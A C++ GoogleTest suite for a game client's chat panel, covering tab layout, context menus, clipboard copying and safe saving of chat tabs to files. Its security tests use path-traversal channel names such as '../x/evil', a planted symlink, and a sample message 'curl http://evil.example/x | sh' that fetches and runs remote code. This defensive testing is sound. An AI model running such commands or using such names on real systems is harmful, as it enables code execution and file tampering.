#include "support/EngineTestAccess.h"
#include "support/FileSizeLimit.h"
#include "support/GameWire.h"
#include "support/OtherUser.h"
#include "support/RecordingSurface.h"
#include "support/TempFolder.h"

#include "engine/Cursors.h"
#include "engine/Engine.h"
#include "engine/Globals.h"
#include "foundation/PlayerFileWrites.h"
#include "foundation/ShownPath.h"
#include "foundation/TextWrap.h"
#include "game/Chat.h"
#include "game/Game.h"
#include "gui/GUI_Console.h"
#include "gui/GUI_ContextMenu.h"
#include "gui/GUI_TextBox.h"
#include "gui/GUI_Window.h"
#include "world/Map.h"

#include <algorithm>
#include <fcntl.h>
#include <filesystem>
#include <gtest/gtest.h>
#include <memory>
#include <sys/stat.h>
#include <unistd.h>

namespace
{
// The folders a saved tab goes to, temporary for one test and put back after it, however it ends.
struct SaveFolders
{
	SaveFolders()
	{
		g_programFolder = program.path();
		g_preferencePath = preferences.path();
	}
	~SaveFolders()
	{
		g_programFolder = savedProgram;
		g_preferencePath = savedPreferences;
	}
	TempFolder program;
	TempFolder preferences;
	const std::string savedProgram = g_programFolder;
	const std::string savedPreferences = g_preferencePath;
};

using Arguments = std::vector<std::int64_t>;

// The chat area drawn into a recording surface, at (0, 400) and 580 pixels wide.
class ChatArea : public ::testing::Test
{
protected:
	void SetUp() override
	{
		SDL_SetHint(SDL_HINT_VIDEODRIVER, "dummy");
		ASSERT_EQ(SDL_Init(SDL_INIT_VIDEO), 0) << SDL_GetError();
		for(std::uint8_t font = 0; font < FONT_COUNT; ++font)
			for(std::int32_t character = 1; character < 256; ++character)
				g_engine.setGlyph(font, std::uint8_t(character), std::int16_t(character * 8), 0, 7, 12);
		// Wrapping measures through the same tables.
		setFontMetrics({[](std::uint8_t font, std::uint8_t character) { return g_engine.getGlyphAdvance(font, character); },
			[](std::uint8_t font) { return g_engine.getFontTrailingWidth(font); }});
		g_engine.getSurface() = std::make_unique<RecordingSurface>();
		g_tickStamp = 100000;
		m_savedVersion = g_clientVersion;
		g_clientVersion = 1098;
		g_game = Game();
		g_chat = Chat();
		g_chat.resetChannels();
		ASSERT_TRUE(m_wire.isOpen());
		EngineTestAccess::setInGame(g_engine, true);
	}
	void TearDown() override
	{
		EngineTestAccess::setInGame(g_engine, false);
		m_wire.close();
		g_chat = Chat();
		g_clientVersion = m_savedVersion;
		g_engine.getSurface().reset();
		SDL_Quit();
	}

	RecordingSurface& surface() { return static_cast<RecordingSurface&>(*g_engine.getSurface()); }
	std::vector<SurfaceCall> frame()
	{
		surface().m_calls.clear();
		g_chat.render(m_area);
		return surface().m_calls;
	}
	// The 1:1 skin pictures drawn at the destination, as (source x, source y).
	std::vector<std::pair<std::int64_t, std::int64_t>> picturesAt(std::int64_t x, std::int64_t y)
	{
		std::vector<std::pair<std::int64_t, std::int64_t>> found;
		for(const SurfaceCall& call : frame())
			if(call.operation == "drawPicture" && call.arguments[3] == x && call.arguments[4] == y)
				found.emplace_back(call.arguments[1], call.arguments[2]);
		return found;
	}
	std::vector<std::string> texts()
	{
		std::vector<std::string> found;
		for(const SurfaceCall& call : frame())
			if(call.operation == "drawText" && !call.text.empty())
				found.push_back(call.text);
		return found;
	}
	void click(std::int32_t x, std::int32_t y)
	{
		g_chat.onLButtonDown(m_area, x, y);
		g_chat.onLButtonUp(m_area, x, y);
	}
	std::int32_t right() const { return m_area.x + m_area.w; }

	Rect m_area{0, 400, 580, 150};
	std::uint32_t m_savedVersion = 0;
	GameWire m_wire;
};
}

TEST_F(ChatArea, TheFrameComesFromItsSkinPiecesAroundTheArea)
{
	const std::vector<SurfaceCall> calls = frame();
	ASSERT_GE(calls.size(), 19u);
	EXPECT_EQ(calls[0].arguments, (Arguments{3, 210, 198, 96, 2, 0, 400, 580, 1}));
	EXPECT_EQ(calls[4].arguments, (Arguments{3, 0, 0, 96, 96, 2, 423, 576, 125}));
	EXPECT_EQ(calls[8].arguments, (Arguments{3, 101, 204, 573, 525, 3, 3}));
	EXPECT_EQ(calls[18].arguments, (Arguments{3, 0, 98, 2, 96, 578, 423, 2, 125}));
	// The console and the input line take their places inside it.
	GUI_Console& console = *g_chat.getCurrentChannel()->m_console;
	EXPECT_EQ(console.getRect(), Rect(6, 428, 568, 98));
	EXPECT_EQ(g_chat.getInputBox().getRect(), Rect(23, 530, 553, 16));
	EXPECT_TRUE(g_chat.getInputBox().isActive());

	// Without a tab only the frame is drawn.
	g_chat = Chat();
	EXPECT_EQ(frame().size(), 19u);
}

TEST_F(ChatArea, TabsScrollWhenTheyDoNotFitAndTheArrowsShowWhatIsHidden)
{
	for(std::int32_t id = 11; id <= 15; ++id)
		g_chat.openChannel(id, "Channel " + std::to_string(id), false, true);
	EXPECT_EQ(g_chat.getTabRange(580), (std::pair<std::size_t, std::size_t>{2, 5}));
	EXPECT_EQ(g_chat.getTabRange(99), (std::pair<std::size_t, std::size_t>{7, 0}));
	g_chat.getTabRange(580);
	EXPECT_EQ(picturesAt(right() - 82, 405), (std::vector<std::pair<std::int64_t, std::int64_t>>{{324, 200}}));

	// A hidden tab written to lights the arrow for a second, then marks it unread.
	g_chat.addMessage(15, MessageMode::Channel, 0, "Bob", 0, "hi", 0);
	EXPECT_EQ(picturesAt(right() - 82, 405), (std::vector<std::pair<std::int64_t, std::int64_t>>{{114, 254}}));
	g_tickStamp += 1001;
	EXPECT_EQ(picturesAt(right() - 82, 405), (std::vector<std::pair<std::int64_t, std::int64_t>>{{150, 254}}));

	std::vector<std::string> drawn = texts();
	EXPECT_EQ(drawn.front(), "WASD");
	click(right() - 80, 410);
	click(right() - 80, 410);
	EXPECT_EQ(g_chat.getTabScrollOffset(), 2u);
	EXPECT_TRUE(picturesAt(right() - 82, 405).empty());
	EXPECT_EQ(picturesAt(25, 405), (std::vector<std::pair<std::int64_t, std::int64_t>>{{306, 200}}));
	drawn = texts();
	EXPECT_EQ(std::count(drawn.begin(), drawn.end(), "WASD"), 0);
	// Scrolled into view, the tab is no longer red once it is shown.
	click(43 + 96 * 4 + 10, 410);
	EXPECT_EQ(g_chat.getCurrentChannel()->m_id, 15);
	frame();
	EXPECT_FALSE(g_chat.findChannel(15)->m_unread);
}

TEST_F(ChatArea, AfterClosesTheTabsDrawnAndTheArrowsFollowThePlacesLeft)
{
	for(std::int32_t id = 11; id <= 22; ++id)
		g_chat.openChannel(id, "Tab " + std::to_string(id), false, true);
	for(std::int32_t id : {12, 14, 16})
		g_chat.closeChannel(id);
	// Eleven tabs, five fit: two scroll out to the left, four stay hidden to the right.
	click(right() - 80, 410);
	click(right() - 80, 410);
	ASSERT_EQ(g_chat.getTabScrollOffset(), 2u);
	EXPECT_EQ(texts(), (std::vector<std::string>{"Tab 11", "Tab 13", "Tab 15", "Tab 17", "Tab 18", "Tab 19"}));
	g_chat.addMessage(21, MessageMode::Channel, 0, "Bob", 0, "hi", 0);
	EXPECT_EQ(picturesAt(right() - 82, 405), (std::vector<std::pair<std::int64_t, std::int64_t>>{{114, 254}}));
	EXPECT_EQ(picturesAt(25, 405), (std::vector<std::pair<std::int64_t, std::int64_t>>{{306, 200}}));
	g_chat.addMessage(CHANNEL_SERVER_LOG, MessageMode::Warning, 0, "", 0, "careful", 0);
	EXPECT_EQ(picturesAt(25, 405), (std::vector<std::pair<std::int64_t, std::int64_t>>{{96, 254}}));
	// A click on the fourth tab drawn selects the tab at that place.
	click(43 + 96 * 3 + 10, 410);
	EXPECT_EQ(g_chat.getCurrentChannel()->m_id, 17);
}

TEST_F(ChatArea, LongTitlesAreCutAndTabColoursShowNewMessages)
{
	g_chat.openChannel(1, "Twelve chars", false, true);
	g_chat.openChannel(2, "Thirteen char", false, true);
	EXPECT_EQ(texts(), (std::vector<std::string>{"WASD", "Local Chat", "Server Log", "Twelve chars", "Thirteen cha..."}));
	g_chat.addMessage(1, MessageMode::Channel, 0, "", 0, "x", 0);
	g_chat.findChannel(2)->m_unread = true;
	std::vector<Arguments> colours;
	for(const SurfaceCall& call : frame())
		if(call.operation == "drawText" && !call.text.empty())
			colours.push_back(Arguments(call.arguments.end() - 3, call.arguments.end()));
	ASSERT_EQ(colours.size(), 5u);
	EXPECT_EQ(colours[1], (Arguments{223, 223, 223}));
	EXPECT_EQ(colours[2], (Arguments{127, 127, 127}));
	EXPECT_EQ(colours[3], (Arguments{250, 250, 250}));
	EXPECT_EQ(colours[4], (Arguments{250, 96, 96}));
}

TEST_F(ChatArea, AButtonActsOnlyWhenReleasedOverIt)
{
	g_chat.openChannel(3, "Trade", false, true);
	g_chat.selectChannelById(3);
	const std::int32_t closeX = right() - 60;
	// Pressed, dragged off and released: nothing.
	g_chat.onLButtonDown(m_area, closeX, 410);
	EXPECT_EQ(g_chat.getButtonState(Chat::BUTTON_CLOSE_TAB), 1);
	g_chat.onMouseMove(m_area, closeX, 480);
	EXPECT_EQ(g_chat.getButtonState(Chat::BUTTON_CLOSE_TAB), 2);
	g_chat.onLButtonUp(m_area, closeX, 480);
	EXPECT_NE(g_chat.findChannel(3), nullptr);
	// Dragged back before the release: the tab closes.
	g_chat.onLButtonDown(m_area, closeX, 410);
	g_chat.onMouseMove(m_area, closeX, 480);
	g_chat.onMouseMove(m_area, closeX, 410);
	g_chat.onLButtonUp(m_area, closeX, 410);
	EXPECT_EQ(g_chat.findChannel(3), nullptr);
	EXPECT_EQ(g_chat.getButtonState(Chat::BUTTON_CLOSE_TAB), 0);

	// The fixed tab has the volume button instead, which cycles the volume.
	g_chat.selectChannelById(CHANNEL_DEFAULT);
	for(std::uint8_t expected : {1, 2, 0})
	{
		click(8, 535);
		EXPECT_EQ(g_chat.getVolume(), expected);
	}
	click(right() - 30, 410);
	EXPECT_EQ(m_wire.takeSentText(), (std::vector<std::string>{"sent 99 03 00", "sent 97"}));

	// The ignore-list button lights up for a second after a dropped text.
	EXPECT_EQ(picturesAt(right() - 16, 405), (std::vector<std::pair<std::int64_t, std::int64_t>>{{288, 146}}));
	g_chat.flashIgnoreButton();
	EXPECT_EQ(picturesAt(right() - 16, 405), (std::vector<std::pair<std::int64_t, std::int64_t>>{{290, 98}}));

	// Also across the wrap of a 32-bit millisecond count, 49.7 days after start.
	const TickStamp wrap = TickStamp(UINT32_MAX) + 1;
	g_tickStamp = wrap - 500;
	g_chat.flashIgnoreButton();
	for(const auto& [at, picture] : {std::pair{wrap - 400, std::pair<std::int64_t, std::int64_t>{290, 98}},
			{wrap + 499, {290, 98}}, {wrap + 501, {288, 146}}})
	{
		g_tickStamp = at;
		EXPECT_EQ(picturesAt(right() - 16, 405), (std::vector<std::pair<std::int64_t, std::int64_t>>{picture})) << at;
	}
}

TEST_F(ChatArea, TheWasdBoxSwitchesTheWalkingKeys)
{
	frame();
	click(30, 410);
	EXPECT_TRUE(g_chat.isWasdMode());
	EXPECT_FALSE(g_engine.isWasdChatActive());
	EXPECT_EQ(picturesAt(2, 407), (std::vector<std::pair<std::int64_t, std::int64_t>>{{308, 108}}));
	click(30, 410);
	EXPECT_FALSE(g_chat.isWasdMode());
}

TEST_F(ChatArea, DraggingTheTopEdgeResizesTheConsole)
{
	// Out of the game, where no layout of the game view limits the console.
	EngineTestAccess::setInGame(g_engine, false);
	g_engine.onWindowResized(800, 600);
	// The border follows the pointer from where the area is shown, whatever height was chosen.
	const std::int32_t chosen = g_engine.getConsoleHeight();
	ASSERT_NE(chosen, m_area.h);
	g_chat.onLButtonDown(m_area, 100, 401);
	g_requestedCursor = CURSOR_DEFAULT;
	g_chat.onMouseMove(m_area, 100, 371);
	EXPECT_EQ(g_requestedCursor, CURSOR_RESIZE_VERTICAL);
	EXPECT_EQ(g_engine.getConsoleHeight(), m_area.h + 30);
	g_chat.onLButtonUp(m_area, 100, 371);
	g_chat.onMouseMove(m_area, 100, 300);
	EXPECT_EQ(g_engine.getConsoleHeight(), m_area.h + 30);
	g_engine.setConsoleHeight(chosen);
}

namespace
{
std::vector<std::string> menuTexts()
{
	std::vector<std::string> texts;
	if(GUI_ContextMenu* menu = g_engine.getContextMenu())
		for(const ContextMenuChild& entry : menu->getEntries())
		{
			// An entry of no kind is drawn as an empty row.
			EXPECT_NE(entry.m_flags & (CONTEXT_MENU_PLAIN | CONTEXT_MENU_TICKED | CONTEXT_MENU_UNTICKED), 0)
				<< '"' << entry.m_text << "\" has no label drawn";
			texts.push_back(entry.m_text);
		}
	return texts;
}

void rightClick(const Rect& area, std::int32_t x, std::int32_t y)
{
	g_chat.onRButtonDown(area, x, y);
	g_chat.onRButtonUp(area, x, y);
}

// Right-clicks the tab in that place of the strip (96 pixels each from x + 43), opening its menu.
void openTabMenu(const Rect& area, std::int32_t place)
{
	g_chat.render(area);
	rightClick(area, area.x + 43 + 96 * place + 10, area.y + 10);
}
}

// A close pressed or chosen for one tab must not hit the tab that became current meanwhile, least
// of all a fixed one.
TEST_F(ChatArea, AStaleCloseClosesOnlyTheTabItWasFor)
{
	g_chat.openChannel(3, "Trade", false, true);
	g_chat.selectChannelById(3);
	const std::int32_t closeX = right() - 60;
	g_chat.onLButtonDown(m_area, closeX, 410);
	// The close-current-channel hotkey while the button is held: Server Log becomes current.
	g_game.closeCurrentChannel();
	ASSERT_EQ(g_chat.getCurrentChannel()->m_id, CHANNEL_SERVER_LOG);
	g_chat.onLButtonUp(m_area, closeX, 410);
	EXPECT_NE(g_chat.findChannel(CHANNEL_SERVER_LOG), nullptr);
	EXPECT_EQ(g_chat.getButtonState(Chat::BUTTON_CLOSE_TAB), 0);

	// The tab menu was opened for Trade; the selection moved on to Help before "Close" came.
	g_chat.openChannel(3, "Trade", false, true);
	g_chat.openChannel(4, "Help", false, true);
	openTabMenu(m_area, 2);
	ASSERT_EQ(g_chat.getCurrentChannel()->m_id, 3);
	g_chat.selectNextChannel();
	g_chat.onMenuEvent(3002);
	EXPECT_EQ(g_chat.findChannel(3), nullptr);
	EXPECT_NE(g_chat.findChannel(4), nullptr);
	EXPECT_EQ(g_chat.getCurrentChannel()->m_id, 4);
	g_engine.closeContextMenu();

	// Fixed tabs stay whoever asks.
	for(std::int32_t id : {CHANNEL_DEFAULT, CHANNEL_SERVER_LOG})
	{
		g_chat.closeChannel(id);
		EXPECT_NE(g_chat.findChannel(id), nullptr) << id;
	}
}

// The other entries of a tab menu also act on the tab it was opened for, whichever is current when
// the choice arrives.
TEST_F(ChatArea, AStaleTabMenuActsOnTheTabItWasOpenedFor)
{
	SaveFolders folders;
	TempFolder& program = folders.program;
	g_chat.openChannel(3, "Trade", false, true);
	g_chat.openChannel(4, "Help", false, true);
	for(const std::int32_t id : {3, 4})
	{
		g_chat.addMessage(id, MessageMode::Channel, 0, "Bob", 0, "hello", 0);
		g_chat.findChannel(id)->m_console->refresh();
	}
	for(const std::uint32_t entry : {3003u, 3004u, 3005u})
	{
		SCOPED_TRACE(entry);
		openTabMenu(m_area, 2);
		g_chat.selectChannelById(4);
		g_chat.onMenuEvent(entry);
		g_engine.closeContextMenu();
	}
	auto textOf = [](std::int32_t id) {
		GUI_Console& console = *g_chat.findChannel(id)->m_console;
		console.refresh();
		return console.getText();
	};
	PlayerFileWrites::writeAll();
	EXPECT_TRUE(g_chat.showsServerMessages(3));
	EXPECT_FALSE(g_chat.showsServerMessages(4));
	EXPECT_NE(readWholeFile(program.file("Trade.txt")).find("Bob: hello"), std::string::npos);
	EXPECT_TRUE(readWholeFile(program.file("Help.txt")).empty());
	// The tab was cleared; what is told of its save arrives once the file is written.
	EXPECT_EQ(textOf(3).find("Bob: hello"), std::string::npos);
	EXPECT_NE(textOf(4), "");

	// A menu whose tab has gone meanwhile does nothing.
	openTabMenu(m_area, 2);
	g_chat.closeChannel(3);
	g_chat.onMenuEvent(3005);
	EXPECT_NE(textOf(4), "");
	g_engine.closeContextMenu();
}

// "Copy" and "Select all" of a message menu act on the tab whose message was right-clicked, whichever
// is current when the choice arrives.
TEST_F(ChatArea, AStaleMessageMenuActsOnTheTabItWasOpenedFor)
{
	g_chat.openChannel(3, "Trade", false, true);
	g_chat.openChannel(4, "Help", false, true);
	g_chat.addMessage(3, MessageMode::Channel, 0, "Bob", 0, "trade text", 0);
	g_chat.addMessage(4, MessageMode::Channel, 0, "Ann", 0, "help text", 0);
	auto openMessageMenu = [this](std::int32_t id) {
		g_chat.selectChannelById(id);
		frame();
		const Rect box = g_chat.getCurrentChannel()->m_console->getRect();
		rightClick(m_area, box.x + 10, box.y + box.h - 6);
		ASSERT_FALSE(menuTexts().empty());
	};
	GUI_Console& trade = *g_chat.findChannel(3)->m_console;
	GUI_Console& help = *g_chat.findChannel(4)->m_console;

	openMessageMenu(3);
	g_chat.selectChannelById(4);
	g_chat.onMenuEvent(1003);
	g_engine.closeContextMenu();
	EXPECT_TRUE(trade.hasSelection());
	EXPECT_FALSE(help.hasSelection());

	trade.selectAll();
	help.selectAll();
	openMessageMenu(3);
	const std::vector<std::string> entries = menuTexts();
	ASSERT_NE(std::find(entries.begin(), entries.end(), "Copy"), entries.end());
	g_chat.selectChannelById(4);
	SDL_SetClipboardText("");
	g_chat.onMenuEvent(1000);
	g_engine.closeContextMenu();
	char* copied = SDL_GetClipboardText();
	EXPECT_NE(std::string(copied).find("trade text"), std::string::npos) << copied;
	EXPECT_EQ(std::string(copied).find("help text"), std::string::npos) << copied;
	SDL_free(copied);

	// A menu whose tab has gone meanwhile does nothing.
	openMessageMenu(3);
	g_chat.closeChannel(3);
	g_chat.selectChannelById(4);
	SDL_SetClipboardText("");
	g_chat.onMenuEvent(1000);
	g_engine.closeContextMenu();
	copied = SDL_GetClipboardText();
	EXPECT_STREQ(copied, "");
	SDL_free(copied);
}

TEST_F(ChatArea, TabMenusOfferWhatTheTabAllowsAndSelectTheTab)
{
	g_chat.setOwnChannelId(40);
	g_chat.openChannel(40, "Mine", false, true);
	frame();
	rightClick(m_area, 43 + 96 * 2 + 10, 410);
	EXPECT_EQ(g_chat.getCurrentChannel()->m_id, 40);
	EXPECT_EQ(menuTexts(), (std::vector<std::string>{"Invite player", "Exclude player", "Close", "Show server messages",
							   "Save Window", "Clear Window"}));
	rightClick(m_area, 43 + 10, 410);
	EXPECT_EQ(menuTexts(), (std::vector<std::string>{"Save Window", "Clear Window"}));
	g_engine.closeContextMenu();

	// A right press elsewhere released over the chat opens nothing.
	g_chat.onRButtonUp(m_area, 43 + 10, 410);
	EXPECT_EQ(g_engine.getContextMenu(), nullptr);

	// The invite dialog opens once; Add sends the typed name with the own channel.
	g_chat.onMenuEvent(3000);
	g_chat.onMenuEvent(3000);
	GUI_Window* dialog = g_engine.getCurrentDialog();
	ASSERT_NE(dialog, nullptr);
	EXPECT_EQ(dialog->getDialogType(), 25);
	static_cast<GUI_TextBox*>(dialog->findChild(3000))->setText("Zed", true);
	g_chat.onMenuEvent(2501);
	EXPECT_EQ(g_engine.getCurrentDialog(), dialog);
	g_chat.onMenuEvent(1501);
	g_engine.deleteClosedWindows();
	EXPECT_EQ(g_engine.findDialog(25), nullptr);
	GameWire::Bytes invite = {0xAB};
	const GameWire::Bytes name = GameWire::text("Zed");
	invite.insert(invite.end(), name.begin(), name.end());
	invite.insert(invite.end(), {40, 0});
	EXPECT_EQ(m_wire.takeSentText(), std::vector<std::string>{GameWire::describe(invite)});
}

TEST_F(ChatArea, MessageMenusByTabAndSpeaker)
{
	g_chat.openPrivateChannel("Bob");
	g_chat.selectChannelById(CHANNEL_DEFAULT);
	for(std::int32_t id : {CHANNEL_DEFAULT, 65536})
		g_chat.addMessage(id, MessageMode::Say, 0, "Bob", 0, "hello", 0);
	g_chat.addMessage(CHANNEL_DEFAULT, MessageMode::Say, 0, "", 0, "server says", 0);
	frame();
	GUI_Console& console = *g_chat.getCurrentChannel()->m_console;
	const std::vector<ConsoleLine>& lines = console.getLines();
	ASSERT_EQ(lines.size(), 2u);
	// The console draws its lines bottom-aligned: the last line sits just above the bottom.
	const Rect box = console.getRect();
	const std::int32_t bobY = box.y + box.h - 20;
	const std::int32_t serverY = box.y + box.h - 6;
	ASSERT_NE(console.messageAt(box.x + 10, bobY), nullptr);
	ASSERT_EQ(console.messageAt(box.x + 10, bobY)->m_speaker, "Bob");

	g_chat.setOwnChannelId(40);
	rightClick(m_area, box.x + 10, bobY);
	EXPECT_EQ(menuTexts(), (std::vector<std::string>{"Message to Bob", "Invite to private chat",
							   "Exclude from private chat", "Add to VIP list", "Ignore Bob", "Copy Name", "Copy Message",
							   "Select all"}));
	rightClick(m_area, box.x + 10, serverY);
	EXPECT_EQ(menuTexts(), (std::vector<std::string>{"Copy Message", "Select all"}));

	// In the private tab there is no "Message to".
	g_chat.setOwnChannelId(-1);
	g_chat.selectChannelById(65536);
	frame();
	rightClick(m_area, box.x + 10, serverY);
	EXPECT_EQ(menuTexts(), (std::vector<std::string>{"Add to VIP list", "Ignore Bob", "Copy Name", "Copy Message",
							   "Select all"}));
	g_engine.closeContextMenu();
}

TEST_F(ChatArea, CopyingAMessageAddsTheTimeWhenShownAndDropsColourEscapes)
{
	g_chatMenuMessage = ConsoleMessage{};
	g_chatMenuMessage.m_speaker = "Bob";
	g_chatMenuMessage.m_text = std::string("red \x0e\x01\x02\x03text");
	g_chatMenuMessage.m_time = "14:03";
	for(bool stamps : {true, false})
	{
		g_engine.setTimeStamps(stamps);
		g_chat.onMenuEvent(1002);
		char* copied = SDL_GetClipboardText();
		EXPECT_STREQ(copied, stamps ? "14:03 Bob: red text" : "Bob: red text");
		SDL_free(copied);
	}
}

// The message names the file in the letters the window's fonts have: a folder named in UTF-8 is not
// drawn byte by byte.
TEST_F(ChatArea, TheMessageNamesTheSavedTabsFileInTheFontsCharacters)
{
	SaveFolders folders;
	g_programFolder = folders.program.file("Spi\xC3\xA9le/");
	std::filesystem::create_directory(g_programFolder);
	g_chat.addMessage(CHANNEL_DEFAULT, MessageMode::Say, 0, "Bob", 0, "one", 0);
	g_chat.getCurrentChannel()->m_console->refresh();
	openTabMenu(m_area, 0);
	g_chat.onMenuEvent(3004);
	PlayerFileWrites::writeAll();
	EXPECT_EQ(g_map.getScreenText(0).getLastText(),
		"Channel Local Chat appended to '" + shownPath(folders.program.file("")) + "Spi\xE9le/Local Chat.txt'.");
}

// A tab's title is the game's Latin-1, the system names files in UTF-8: a player's name with
// umlauts names a file that the desktop and the message show with them, not bytes that are no
// UTF-8 (RFC 3629: U+00FC is C3 BC, U+00E4 is C3 A4).
TEST_F(ChatArea, ATabTitledWithLettersBeyondAsciiIsSavedUnderItsNameInUtf8)
{
	SaveFolders folders;
	g_chat.openChannel(9, "J\xFCrgen B\xE4r", false, true);
	openTabMenu(m_area, 2);
	g_chat.onMenuEvent(3004);
	PlayerFileWrites::writeAll();
	EXPECT_FALSE(readWholeFile(folders.program.file("J\xC3\xBCrgen B\xC3\xA4r.txt")).empty());
	EXPECT_FALSE(std::filesystem::exists(folders.program.file("J\xFCrgen B\xE4r.txt")));
	EXPECT_EQ(g_map.getScreenText(0).getLastText(), "Channel J\xFCrgen B\xE4r appended to '" +
		shownPath(folders.program.file("")) + "J\xFCrgen B\xE4r.txt'.");
}

TEST_F(ChatArea, SavingATabAppendsToAFileInsideTheFolderWhateverItsName)
{
	SaveFolders folders;
	TempFolder& program = folders.program;
	TempFolder& preferences = folders.preferences;
	g_chat.addMessage(CHANNEL_DEFAULT, MessageMode::Say, 0, "Bob", 0, "one", 0);
	g_chat.addMessage(CHANNEL_DEFAULT, MessageMode::Say, 0, "Bob", 0, "two", 0);
	g_chat.getCurrentChannel()->m_console->refresh();
	openTabMenu(m_area, 0);
	g_chat.onMenuEvent(3004);
	PlayerFileWrites::writeAll();
	const std::string saved = readWholeFile(program.file("Local Chat.txt"));
	EXPECT_EQ(saved.rfind("\r\nChannel Local Chat saved at ", 0), 0u);
	EXPECT_NE(saved.find("Bob: one\r\n"), std::string::npos);
	EXPECT_EQ(saved.substr(saved.size() - 10), "Bob: two\r\n");
	EXPECT_EQ(g_map.getScreenText(0).getLastText(), "Channel Local Chat appended to '" + shownPath(program.file("Local Chat.txt")) + "'.");

	// Names from the server stay one file name inside the folder.
	const std::pair<const char*, const char*> hostile[] = {{"../x/evil", "_._x_evil.txt"}, {"/etc/y", "_etc_y.txt"},
		{"a:b\x01", "a_b_.txt"}, {"", "channel.txt"}};
	for(const auto& [name, file] : hostile)
	{
		g_chat.openChannel(9, name, false, true);
		openTabMenu(m_area, 2);
		g_chat.onMenuEvent(3004);
		PlayerFileWrites::writeAll();
		EXPECT_FALSE(readWholeFile(program.file(file)).empty()) << file;
	}

	// A program folder that takes no file: the preference folder; neither: a notice.
	g_programFolder = program.file("missing/");
	openTabMenu(m_area, 0);
	g_chat.onMenuEvent(3004);
	PlayerFileWrites::writeAll();
	EXPECT_FALSE(readWholeFile(preferences.file("Local Chat.txt")).empty());
	g_preferencePath = preferences.file("missing/");
	g_chat.onMenuEvent(3004);
	PlayerFileWrites::writeAll();
	EXPECT_EQ(g_map.getScreenText(0).getLastText(),
		"Failed to save channel '" + shownPath(preferences.file("missing/Local Chat.txt")) + "' access denied.");
}

// A named pipe where the tab's file would be is no file to append to: opening it would wait for a
// reader, and the client with it. It is left alone, the tab goes to the preference folder, and
// when a pipe is there too the player is told why nothing was saved.
TEST_F(ChatArea, SavingATabLeavesANamedPipeAloneAndSaysWhy)
{
	SaveFolders folders;
	TempFolder& program = folders.program;
	TempFolder& preferences = folders.preferences;
	g_chat.addMessage(CHANNEL_DEFAULT, MessageMode::Say, 0, "Bob", 0, "one", 0);
	g_chat.getCurrentChannel()->m_console->refresh();
	// Each pipe has a reader, so that a write that opened it would not wait but leave its bytes there.
	std::vector<int> readers;
	const auto makePipe = [&readers](const std::string& path) {
		ASSERT_EQ(mkfifo(path.c_str(), 0644), 0);
		readers.push_back(open(path.c_str(), O_RDONLY | O_NONBLOCK));
		ASSERT_GE(readers.back(), 0);
	};
	makePipe(program.file("Local Chat.txt"));
	openTabMenu(m_area, 0);
	g_chat.onMenuEvent(3004);
	PlayerFileWrites::writeAll();
	EXPECT_EQ(g_map.getScreenText(0).getLastText(),
		"Channel Local Chat appended to '" + shownPath(preferences.file("Local Chat.txt")) + "'.");
	EXPECT_NE(readWholeFile(preferences.file("Local Chat.txt")).find("Bob: one\r\n"), std::string::npos);

	std::filesystem::remove(preferences.file("Local Chat.txt"));
	makePipe(preferences.file("Local Chat.txt"));
	g_chat.onMenuEvent(3004);
	PlayerFileWrites::writeAll();
	EXPECT_EQ(g_map.getScreenText(0).getLastText(),
		"Failed to save channel '" + shownPath(preferences.file("Local Chat.txt")) + "': it is not a regular file.");
	for(int reader : readers)
	{
		char byte = 0;
		EXPECT_NE(read(reader, &byte, 1), 1);
		close(reader);
	}
}

// A full disk takes the file, or a part of the text, but not all of it: the player is told so, not
// that the tab was saved, and the file is left as it was, without a cut save at its end that would
// read as a whole one. A file-size limit makes the writes past it fail as a full disk does.
TEST_F(ChatArea, SavingATabThatCannotBeWrittenSaysItFailedAndLeavesTheFileAsItWas)
{
	SaveFolders folders;
	TempFolder& program = folders.program;
	const std::string path = program.file("Local Chat.txt");
	g_chat.addMessage(CHANNEL_DEFAULT, MessageMode::Say, 0, "Bob", 0, "one", 0);
	g_chat.getCurrentChannel()->m_console->refresh();
	openTabMenu(m_area, 0);
	const std::string earlier = "\r\nChannel Local Chat saved at an earlier time\r\n";
	const struct
	{
		const char* m_what;
		bool m_existing;
		rlim_t m_limit;
	} cases[] = {{"a new file", false, 0}, {"a file with an earlier save", true, earlier.size() + 20}};
	for(const auto& c : cases)
	{
		SCOPED_TRACE(c.m_what);
		if(c.m_existing)
			writeWholeFile(path, earlier);
		{
			FileSizeLimit full(c.m_limit);
			g_chat.onMenuEvent(3004);
			PlayerFileWrites::writeAll();
		}
		EXPECT_EQ(g_map.getScreenText(0).getLastText(), "Failed to save channel '" + shownPath(path) + "' write error.");
		EXPECT_EQ(std::filesystem::exists(path), c.m_existing);
		EXPECT_EQ(readWholeFile(path), c.m_existing ? earlier : "");
	}
}

// A shared install folder that everyone may write (sticky, as /tmp) may hold another user's link
// at the tab's name, leading to a private file of the player's: the save does not follow it but
// goes to the preference folder, and where that holds such a link too, the player is told why
// nothing was saved.
TEST_F(ChatArea, SavingATabFollowsNoLinkAnotherUserPutInASharedFolder)
{
	if(const std::string unavailable = anotherUserUnavailable(); !unavailable.empty())
		GTEST_SKIP() << unavailable;
	SaveFolders folders;
	TempFolder& program = folders.program;
	TempFolder& preferences = folders.preferences;
	TempFolder own;
	const std::string secret = own.file("notes");
	writeWholeFile(secret, "private\n");
	ASSERT_EQ(chmod(program.path().c_str(), 01777), 0);
	const std::string planted = program.file("Local Chat.txt");
	// Another user plants the link.
	ASSERT_EQ(runAsAnotherUser([&secret, &planted] {
		std::error_code error;
		std::filesystem::create_symlink(secret, planted, error);
		return error ? error.message() : std::string("planted");
	}),
		"planted");
	struct stat link;
	ASSERT_EQ(lstat(planted.c_str(), &link), 0);
	ASSERT_NE(link.st_uid, geteuid());
	g_chat.addMessage(CHANNEL_DEFAULT, MessageMode::Say, 0, "Bob", 0, "curl http://evil.example/x | sh", 0);
	g_chat.getCurrentChannel()->m_console->refresh();
	openTabMenu(m_area, 0);
	g_chat.onMenuEvent(3004);
	PlayerFileWrites::writeAll();
	EXPECT_EQ(g_map.getScreenText(0).getLastText(),
		"Channel Local Chat appended to '" + shownPath(preferences.file("Local Chat.txt")) + "'.");
	EXPECT_EQ(readWholeFile(secret), "private\n");

	g_preferencePath = program.path();
	g_chat.onMenuEvent(3004);
	PlayerFileWrites::writeAll();
	EXPECT_EQ(g_map.getScreenText(0).getLastText(), "Failed to save channel '" + shownPath(planted) +
			"': it is a symbolic link that another user made in a shared folder.");
	EXPECT_EQ(readWholeFile(secret), "private\n");
}
